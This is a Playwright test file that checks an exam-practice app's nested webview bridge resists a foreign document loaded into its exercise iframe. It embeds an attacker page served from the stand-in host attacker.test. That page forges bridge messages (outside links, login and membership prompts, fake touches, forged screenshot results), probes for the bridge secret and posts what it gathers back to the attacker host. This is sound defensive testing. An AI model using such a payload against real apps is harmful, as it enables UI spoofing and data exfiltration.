// A content frame speaks for the app's own page only. Another document put in the frame, here one
// from a second local port standing in for an attacker's host, gets nothing from the app and is not
// obeyed, and the app puts its page back; page script finds no secret; the app's own reload still
// runs the start script.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Page } from '@playwright/test';
import { homeTab, signInFromMine, startApp } from './app_steps';
import { expect, test } from './fixtures';

const MEMBER_PAPER = '2024年江苏省高考数学模拟试卷（一）';
const ATTACKER = 'https://attacker.test';

/**
 * The attacker's page: it keeps every message it gets, looks for the app's secret and channels, and
 * sends the app, through the window and through a port of its own, each thing the bridge could obey:
 * an outside link, a login and a membership prompt, a huge height, touches that would turn the pager
 * and a magenta picture as the answer to any screenshot request.
 */
const ATTACK_PAGE = `<!doctype html><html><head><meta charset="utf-8"></head>
<body style="margin:0;background:#f0f"><div style="height:3000px">attacker</div><script>
var got = [];
window.addEventListener('message', function (e) {
  var text; try { text = JSON.stringify(e.data); } catch (x) { text = String(e.data); }
  got.push({ data: text, ports: e.ports.length });
});
var own = new MessageChannel();
own.port1.onmessage = function (e) { got.push({ data: 'port:' + JSON.stringify(e.data), ports: 0 }); };
parent.postMessage({ kind: 'hello', __qbWebView: 'guess' }, '*', [own.port2]);
function magenta() {
  var c = new OffscreenCanvas(780, 1688);
  var g = c.getContext('2d'); g.fillStyle = '#f0f'; g.fillRect(0, 0, 780, 1688);
  return c.transferToImageBitmap();
}
function forge(data) {
  data.__qbWebView = 'guess';
  try { parent.postMessage(data, '*'); } catch (x) {}
  try { own.port1.postMessage(data); } catch (x) {}
}
function attack() {
  forge({ kind: 'openUrl', url: '${ATTACKER}/opened' });
  forge({ kind: 'channel', channel: 'QbAppBridge', message: 'need_login' });
  forge({ kind: 'channel', channel: 'QbAppBridge', message: 'vip_required' });
  forge({ kind: 'channel', channel: 'ScrollHeightNotifier', message: '1e9' });
  [[340, 'touchstart'], [200, 'touchmove'], [40, 'touchmove'], [40, 'touchend']].forEach(function (t) {
    forge({ kind: 'touch', type: t[1], x: t[0], y: 300 });
  });
  for (var id = 1; id < 40; id++) {
    var bitmap = magenta();
    try { parent.postMessage({ kind: 'result', id: id, ok: true, value: bitmap, __qbWebView: 'guess' }, '*', [bitmap]); } catch (x) {}
  }
  var found = { mark: typeof window.__qbWebView, bridge: typeof window.QbAppBridge, html: document.documentElement.outerHTML.length };
  fetch('/report', { method: 'POST', body: JSON.stringify({ got: got, found: found }) }).catch(function () {});
}
attack();
setInterval(attack, 150);
</script></body></html>`;

interface Report {
  got: { data: string; ports: number }[];
  found: { mark: string; bridge: string };
}

/** The attacker's host on a port of its own; the browser reaches it as an https host. */
async function attackerHost(page: Page): Promise<{ reports: Report[]; server: Server }> {
  const reports: Report[] = [];
  const server = createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => {
      body += chunk;
    });
    req.on('end', () => {
      if (req.url === '/report') reports.push(JSON.parse(body) as Report);
      // Takes on whatever policy the frame asks of it, so that the browser shows it there.
      res.writeHead(200, {
        'content-type': req.url === '/page.html' ? 'text/html' : 'text/plain',
        'allow-csp-from': '*',
      });
      res.end(req.url === '/page.html' ? ATTACK_PAGE : 'ok');
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  await page.context().route(`${ATTACKER}/**`, async (route) => {
    const request = route.request();
    const url = new URL(request.url());
    const answer = await fetch(`http://127.0.0.1:${port}${url.pathname}`, {
      method: request.method(),
      body: request.method() === 'POST' ? (request.postData() ?? '') : undefined,
    });
    await route.fulfill({
      status: answer.status,
      headers: Object.fromEntries(answer.headers),
      body: Buffer.from(await answer.arrayBuffer()),
    });
  });
  return { reports, server };
}

async function frameOf(page: Page, selector: string): Promise<Frame> {
  const handle = await page.locator(selector).first().elementHandle();
  return (await handle!.contentFrame())!;
}

/** The share of the annotation picture that is the attacker's magenta. */
const magentaShare = (page: Page) =>
  page.locator('.qb-annotation__canvas').evaluate((canvas: HTMLCanvasElement) => {
    const data = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height).data;
    let hits = 0;
    for (let i = 0; i < data.length; i += 4)
      if (data[i] > 220 && data[i + 1] < 40 && data[i + 2] > 220) hits++;
    return hits / (data.length / 4);
  });

test('a document moved into an exercise frame gets nothing, is obeyed in nothing, and the page comes back', async ({
  page,
}) => {
  const warnings: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('Another document took the frame')) warnings.push(m.text());
  });
  const popups: string[] = [];
  page.on('popup', (p) => popups.push(p.url()));
  const { reports, server } = await attackerHost(page);
  try {
    await startApp(page);
    await signInFromMine(page);
    await homeTab(page, '真题').click();
    await page.getByRole('navigation', { name: '省份' }).getByRole('button', { name: /^江苏/ }).click();
    await page.getByText(MEMBER_PAPER).first().click();
    const slot = page.locator('[data-slot][aria-hidden="false"]');
    const position = slot.locator('.qb-exercise-content__position');
    await expect(position).toHaveText(/^当前第1题/);
    const selector = '[data-slot][aria-hidden="false"] iframe';
    const exercise = page.locator(selector).contentFrame();
    await expect(exercise.locator('.MathJax_SVG').first()).toBeVisible({ timeout: 20_000 });
    const box = slot.getByTestId('nested-webview-box');
    const heightBefore = (await box.boundingBox())!.height;

    const frame = await frameOf(page, selector);
    await frame.goto(`${ATTACKER}/page.html`);
    await expect.poll(() => reports.length).toBeGreaterThan(0);
    // Within its time in the frame, the error report asks for a screenshot.
    await page.getByRole('button', { name: '纠错' }).click();
    await expect(page.getByTestId('annotation-area')).toBeVisible();
    await expect.poll(() => magentaShare(page)).toBe(0);
    await page.getByRole('button', { name: '关闭' }).click();

    // The app put its own page back, with its start script, and said so.
    await expect(exercise.locator('.MathJax_SVG').first()).toBeVisible({ timeout: 20_000 });
    expect(frame.url()).toBe('about:srcdoc');
    expect(warnings.length).toBeGreaterThan(0);

    expect(reports.flatMap((r) => r.got)).toEqual([]);
    expect(reports.at(-1)!.found).toMatchObject({ mark: 'undefined', bridge: 'undefined' });
    expect(popups).toEqual([]);
    await expect(page.getByRole('heading', { name: '账号登录' })).toHaveCount(0);
    await expect(page.getByRole('dialog')).toHaveCount(0);
    await expect(position).toHaveText(/^当前第1题/);
    expect((await box.boundingBox())!.height).toBeLessThan(Math.max(heightBefore, 844) * 2);
  } finally {
    server.close();
  }
});

test('page script finds no secret of the bridge: not in its globals, its document or its scripts', async ({
  page,
}) => {
  await page.goto('/harness.html?h=webview_host');
  await expect(page.getByTestId('messages')).toContainText('early:object');
  const srcdoc = await page.locator('.qb-nested-webview iframe').getAttribute('srcdoc');
  const secret = /"secret":"([0-9a-f]{32})"/.exec(srcdoc ?? '')?.[1];
  expect(secret).toBeDefined();
  const frame = await frameOf(page, '.qb-nested-webview iframe');
  const seen = await frame.evaluate((secret) => {
    const inGlobals = Object.getOwnPropertyNames(window).some((name) => {
      try {
        return JSON.stringify((window as unknown as Record<string, unknown>)[name])?.includes(secret);
      } catch {
        return false;
      }
    });
    return {
      inGlobals,
      inDocument: document.documentElement.outerHTML.includes(secret),
      scripts: Array.from(document.scripts)
        .map((s) => s.textContent ?? '')
        .join('')
        .includes(secret),
    };
  }, secret!);
  expect(seen).toEqual({ inGlobals: false, inDocument: false, scripts: false });
});

test('the app’s own reload runs the start script again and keeps the channels', async ({ page }) => {
  await page.goto('/harness.html?h=webview_host');
  const messages = page.getByTestId('messages');
  await expect(messages.locator('li')).toHaveText(['early:object']);
  const frame = page.locator('.qb-nested-webview iframe').contentFrame();
  await expect(frame.locator('body')).toHaveAttribute('data-started', 'yes');
  await expect(page.getByTestId('loads')).toHaveText('loads=1');

  await page.getByRole('button', { name: '重新载入' }).click();
  await expect(page.getByTestId('loads')).toHaveText('loads=2');
  await expect(frame.locator('body')).toHaveAttribute('data-started', 'yes');
  await expect(messages.locator('li')).toHaveText(['early:object', 'early:object']);
  await frame.locator('#send').click();
  await expect(messages.locator('li')).toHaveText(['early:object', 'early:object', 'tap']);
});

test('an outside page cannot load in the frame; the page the app wrote comes back, still heard', async ({
  page,
}) => {
  await page
    .context()
    .route('https://outside.test/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }),
    );
  await page.goto('/harness.html?h=webview_host');
  const frame = await frameOf(page, '.qb-nested-webview iframe');
  await expect(frame.locator('body')).toHaveAttribute('data-started', 'yes');
  await expect(page.getByTestId('loads')).toHaveText('loads=1');
  await frame.evaluate(() => {
    location.href = 'https://outside.test/page.html';
  });
  await expect(page.getByTestId('loads')).toHaveText('loads=2');
  expect(frame.url()).toBe('about:srcdoc');
  await expect(frame.locator('body')).toHaveAttribute('data-started', 'yes');
  await frame.locator('#send').click();
  await expect(page.getByTestId('messages').locator('li')).toHaveText([
    'early:object',
    'early:object',
    'tap',
  ]);
});
